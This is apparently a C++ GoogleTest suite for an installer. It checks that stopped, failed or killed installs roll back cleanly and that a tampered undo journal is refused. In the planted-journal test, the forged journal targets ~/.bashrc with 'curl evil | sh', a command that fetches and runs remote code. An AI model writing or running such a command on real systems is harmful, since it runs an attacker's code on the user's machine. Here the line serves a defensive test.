// Runs that do not reach their end: each must leave the install directory and the
// desktop folders byte for byte as they were before it began.

#include <gtest/gtest.h>
#include <sys/mount.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <fcntl.h>
#include <unistd.h>

#include <functional>
#include <optional>
#include <random>
#include <string>
#include <vector>

#include "desktop/desktop_xdg.h"
#include "formats/archive_writer.h"
#include "platform/atomic_file.h"
#include "platform/errors.h"
#include "platform/file_system.h"
#include "platform/folder_handle.h"
#include "install/install_journal.h"
#include "wizard/form_install.h"
#include "wizard/memory_wizard_state.h"
#include "wizard/startup.h"
#include "support/test_environment.h"
#include "support/test_package.h"
#include "support/tree_snapshot.h"

namespace zar {
namespace {

using testing::Package;
using testing::TTestEnvironment;

constexpr char kStopped[] = "安装已中断";
constexpr char kRestored[] = "安装前的状态已恢复";
constexpr char kFailed[] = "安装失败：";

// A small file system of its own at path, unmounted when the object goes; Mounted() is
// false where the test may not mount one (then the case is skipped).
class TScopedTmpfs {
 public:
  TScopedTmpfs(const std::string& path, const std::string& options) : path_(path) {
    ForceDirectories(path_);
    mounted_ = ::mount("tmpfs", path_.c_str(), "tmpfs", 0, options.c_str()) == 0;
  }
  ~TScopedTmpfs() {
    if (mounted_) ::umount2(path_.c_str(), MNT_DETACH);
  }
  TScopedTmpfs(const TScopedTmpfs&) = delete;
  TScopedTmpfs& operator=(const TScopedTmpfs&) = delete;
  bool Mounted() const { return mounted_; }
  void MakeReadOnly() {
    if (mounted_) mounted_ = ::mount("tmpfs", path_.c_str(), "tmpfs", MS_REMOUNT | MS_RDONLY, nullptr) == 0;
  }

 private:
  std::string path_;
  bool mounted_ = false;
};

std::string RandomBytes(size_t size) {
  std::mt19937 random(7);
  std::string bytes(size, '\0');
  for (char& c : bytes) c = static_cast<char>(random());
  return bytes;
}

// The world of one case: an earlier install of the same program in place (files the run
// replaces, a shortcut it rewrites), and the package that disturbs the run.
class DisturbedRunTest : public ::testing::Test {
 public:  // the table's cases set the world up through it
  void SetUp() override {
    dir_ = env_ / "opt/app";
    ASSERT_TRUE(ForceDirectories(dir_ + "/bin"));
    WriteFileAtomic(dir_ + "/install.txt", "old settings\r\n");
    WriteFileAtomic(dir_ + "/files.dcb", "old table");
    WriteFileAtomic(dir_ + "/bin/app.sh", "#!/bin/sh\necho old\n", {.Executable = true});
    WriteFileAtomic(dir_ + "/notes.txt", "the user's own notes");
    ASSERT_TRUE(ForceDirectories(env_.Home() + "/Desktop"));
    // An earlier install's shortcut: only one that leads into this install is replaced.
    WriteFileAtomic(env_.Home() + "/Desktop/App.desktop",
                    "[Desktop Entry]\nName=old\nExec=" + dir_ + "/bin/app.sh\n", {.Executable = true});
  }

  // The package: app.sh, a big middle entry, more files in a folder of their own, a
  // desktop shortcut, a Start-menu folder and an autostart entry.
  TArchiveWriter Packed(const std::string& middle) const {
    return Package({{"公共组", "app.sh", "bin"}, {"公共组", "big.bin", "data"}, {"公共组", "c.txt", "data/more"},
                    {"公共组", "uninstall.exe", ""}},
                   {"桌面快捷=app.sh-App", "开始菜单=app.sh-App-应用", "自启动=app.sh"},
                   {{"app.sh", "#!/bin/sh\necho new\n"}, {"big.bin", middle}, {"c.txt", "c"},
                    {"uninstall.exe", "#!/bin/sh\n"}},
                   0);
  }

  void Load(const TArchiveWriter& writer) {
    env_.SaveArchive(writer);
    RunStartup(form_);
    ASSERT_FALSE(form_.Terminated());
    form_.SetEdit1Text(dir_);
    form_.rbtn1().SetChecked(true);
  }

  // Everything a run may touch: the install directory, the home folder (desktop) and the
  // XDG folders (menus, autostart).
  testing::TTreeSnapshot Snapshot() const {
    return testing::SnapshotTree(env_.Root().Path(), {env_.Root().Path() / "pkg", env_.Root().Path() / "tmp"});
  }

  // Runs and returns the failure's text, or nullopt when the run ended without one.
  std::optional<std::string> Run(const TInstallOptions& options = {}) {
    try {
      RunInstall(form_, desktop_, options);
    } catch (const Exception& error) {
      return error.what();
    }
    return std::nullopt;
  }

  std::vector<std::string> LastLines(size_t count) const {
    const std::vector<std::string> log = form_.Memo3Lines().Text().Lines;
    return {log.end() - static_cast<std::ptrdiff_t>(std::min(count, log.size())), log.end()};
  }

  TTestEnvironment env_;
  TMemoryWizardState form_;
  TXdgDesktop desktop_;
  std::string dir_;
};

struct TDisturbance {
  const char* Label;
  // Sets the case up; returns what the run's last log lines must be ("@failure" for the
  // failure line), or nothing when the case cannot be set up here.
  std::function<std::vector<std::string>(DisturbedRunTest&, std::unique_ptr<TScopedTmpfs>&)> Arrange;
  bool Fails;  // an error ends the run, not a stop
};

class DisturbedRunTable : public DisturbedRunTest, public ::testing::WithParamInterface<TDisturbance> {};

TEST_P(DisturbedRunTable, LeavesEverythingAsBefore) {
  std::unique_ptr<TScopedTmpfs> disk;
  const std::vector<std::string> expected = GetParam().Arrange(*this, disk);
  if (expected.empty()) GTEST_SKIP() << "no tmpfs can be mounted here";
  const testing::TTreeSnapshot before = Snapshot();

  const std::optional<std::string> failure = Run();

  EXPECT_EQ(failure.has_value(), GetParam().Fails) << failure.value_or("");
  std::vector<std::string> lines;
  for (const std::string& line : expected) lines.push_back(line == "@failure" ? kFailed + failure.value_or("") : line);
  EXPECT_EQ(LastLines(lines.size()), lines);
  EXPECT_EQ(testing::TreeChanges(before, Snapshot()), std::vector<std::string>{});
}

std::vector<std::string> StopAt(DisturbedRunTest& t, const std::string& line) {
  t.Load(t.Packed("middle"));
  t.form_.Memo3Lines().OnAdd = [&t, line](const std::string& added) {
    if (added == line) t.form_.RequestStop();
  };
  return {line, kStopped, kRestored};
}

const TDisturbance kDisturbances[] = {
    {"stop_between_two_entries",
     [](DisturbedRunTest& t, std::unique_ptr<TScopedTmpfs>&) { return StopAt(t, t.dir_ + "/bin/app.sh己生成"); }, false},
    {"stop_among_the_shortcuts",
     [](DisturbedRunTest& t, std::unique_ptr<TScopedTmpfs>&) { return StopAt(t, "创建快捷-App-成功!"); }, false},
    {"damaged_entry_in_the_middle",
     [](DisturbedRunTest& t, std::unique_ptr<TScopedTmpfs>&) {
       TArchiveWriter writer = t.Packed("MIDDLE");
       t.Load(writer);
       std::string bytes = writer.Bytes();
       bytes[bytes.rfind("MIDDLE")] = 'm';
       WriteFileAtomic(t.env_.Archive(), bytes);
       return std::vector<std::string>{t.dir_ + "/bin/app.sh己生成", "@failure", kRestored};
     },
     true},
    {"full_disk",
     [](DisturbedRunTest& t, std::unique_ptr<TScopedTmpfs>& disk) {
       // The install directory on a file system of 1 MiB; the middle entry needs 2.
       const std::string old = t.dir_;
       t.dir_ = t.env_ / "disk/app";
       disk = std::make_unique<TScopedTmpfs>(t.env_ / "disk", "size=1m");
       if (!disk->Mounted()) return std::vector<std::string>{};
       EXPECT_TRUE(ForceDirectories(t.dir_ + "/bin"));
       WriteFileAtomic(t.dir_ + "/bin/app.sh", "#!/bin/sh\necho old\n", {.Executable = true});
       t.Load(t.Packed(RandomBytes(2 << 20)));
       return std::vector<std::string>{t.dir_ + "/bin/app.sh己生成", "@failure", kRestored};
     },
     true},
    {"refused_write",
     [](DisturbedRunTest& t, std::unique_ptr<TScopedTmpfs>& disk) {
       // The folder of the middle entry takes no writes: read-only for root, no rights else.
       const std::string data = t.dir_ + "/data";
       if (::geteuid() == 0) {
         disk = std::make_unique<TScopedTmpfs>(data, "size=1m");
         EXPECT_TRUE(ForceDirectories(data + "/more"));
         disk->MakeReadOnly();
         if (!disk->Mounted()) return std::vector<std::string>{};
       } else {
         EXPECT_TRUE(ForceDirectories(data + "/more"));
         EXPECT_EQ(::chmod(data.c_str(), 0555), 0);
       }
       t.Load(t.Packed("middle"));
       return std::vector<std::string>{t.dir_ + "/bin/app.sh己生成", "@failure", kRestored};
     },
     true},
};

INSTANTIATE_TEST_SUITE_P(Runs, DisturbedRunTable, ::testing::ValuesIn(kDisturbances),
                         [](const auto& info) { return std::string(info.param.Label); });

// A run killed outright (kill -9) at some point, and the spelling of the folder that the
// next run is given.
struct TKill {
  const char* Label;
  bool AmongTheShortcuts;  // else after the second entry
  std::string (*Spelling)(DisturbedRunTest&);
};

class KilledRunTable : public DisturbedRunTest, public ::testing::WithParamInterface<TKill> {};

// The file a desktop writer left when the kill came between its temporary file and the
// rename: the last temporary file the journal names, made again.
void LeaveDesktopTemporaryFile(const std::string& journal) {
  const std::string text = ReadFileBytes(journal);
  const size_t temp = text.rfind(".tmp\t");
  ASSERT_NE(temp, std::string::npos) << "no temporary file of the desktop is noted";
  const size_t start = text.rfind('\t', temp) + 1;
  const std::string path = text.substr(start, temp + 4 - start);
  ASSERT_NE(path.find("/.zar-"), std::string::npos) << path;
  WriteFileAtomic(path, "half a desktop entry");
}

TEST_P(KilledRunTable, IsUndoneByTheNextRun) {
  Load(Packed("middle"));
  const std::string spelling = GetParam().Spelling(*this);
  const testing::TTreeSnapshot before = Snapshot();
  const pid_t child = ::fork();
  ASSERT_GE(child, 0);
  if (child == 0) {
    // As kill -9 would end it: no undo, no destructor, the journal and a temporary file
    // left behind.
    TInstallOptions options;
    options.Jobs = 1;
    if (GetParam().AmongTheShortcuts) {
      form_.Memo3Lines().OnAdd = [this](const std::string& added) {
        if (added != "创建快捷-App-成功!") return;
        LeaveDesktopTemporaryFile(TInstallJournal::PathIn(dir_));
        ::_exit(::testing::Test::HasFailure() ? 1 : 9);
      };
    } else {
      options.AfterPlaced = [this](size_t entry) {
        if (entry == 4) {
          ::close(::open((dir_ + "/data/.zar-0badf00d.tmp").c_str(), O_CREAT | O_WRONLY, 0600));
          ::_exit(9);
        }
      };
    }
    try {
      RunInstall(form_, desktop_, options);
    } catch (...) {
    }
    ::_exit(0);
  }
  int status = 0;
  ASSERT_EQ(::waitpid(child, &status, 0), child);
  ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 9) << status;
  ASSERT_TRUE(TInstallJournal::LeftIn(dir_));

  // The next run undoes it first and says so; stopped at once, it undoes itself too.
  form_.Memo3Lines().OnAdd = {};
  form_.Memo3Lines().Clear();
  form_.SetEdit1Text(spelling);
  form_.RequestStop();
  EXPECT_EQ(Run(), std::nullopt);
  EXPECT_EQ(LastLines(3), (std::vector<std::string>{"上次未完成的安装已撤销", kStopped, kRestored}));
  EXPECT_EQ(testing::TreeChanges(before, Snapshot()), std::vector<std::string>{});
}

const TKill kKills[] = {
    {"after_an_entry", false, [](DisturbedRunTest& t) { return t.dir_; }},
    {"after_an_entry_rerun_through_a_link", false,
     [](DisturbedRunTest& t) {
       const std::string link = t.env_ / "opt/link";
       EXPECT_EQ(::symlink(t.dir_.c_str(), link.c_str()), 0);
       return link;
     }},
    {"after_an_entry_rerun_with_doubled_slashes", false,
     [](DisturbedRunTest& t) { return t.env_ / "opt//app"; }},
    {"among_the_shortcuts", true, [](DisturbedRunTest& t) { return t.dir_; }},
};

INSTANTIATE_TEST_SUITE_P(Kills, KilledRunTable, ::testing::ValuesIn(kKills),
                         [](const auto& info) { return std::string(info.param.Label); });

// A journal that another user planted in the folder, naming the user's own files and
// desktop: the run refuses it, says why, and changes nothing.
TEST_F(DisturbedRunTest, PlantedJournalIsRefusedBeforeAnyChange) {
  Load(Packed("middle"));
  const std::string journal = TInstallJournal::PathIn(dir_);
  const TFolderHandle::TIdentity identity = TFolderHandle::Open(dir_).Identity();
  WriteFileAtomic(journal, "J\t2\t" + std::to_string(identity.Volume) + "\t" + std::to_string(identity.Index) +
                               "\nF\tnotes.txt\nX\tfile\t" + env_.Home() +
                               "/.bashrc\t1\t0\tcurl evil | sh\n");
  // Another user's where the test may give it away, else one that others may write.
  const bool root = ::geteuid() == 0;
  ASSERT_EQ(root ? ::chown(journal.c_str(), 4242, 4242) : ::chmod(journal.c_str(), 0666), 0);
  const testing::TTreeSnapshot before = Snapshot();

  const std::string refusal = "安装目录中的撤销记录不可信，未做任何更改：" + journal + "：" +
                              (root ? "它属于另一个用户" : "其他用户也可以写入它");
  EXPECT_EQ(Run(), refusal);
  EXPECT_EQ(LastLines(2), (std::vector<std::string>{"安装目录：" + dir_, kFailed + refusal}));
  EXPECT_EQ(testing::TreeChanges(before, Snapshot()), std::vector<std::string>{});
}

}  // namespace
}  // namespace zar
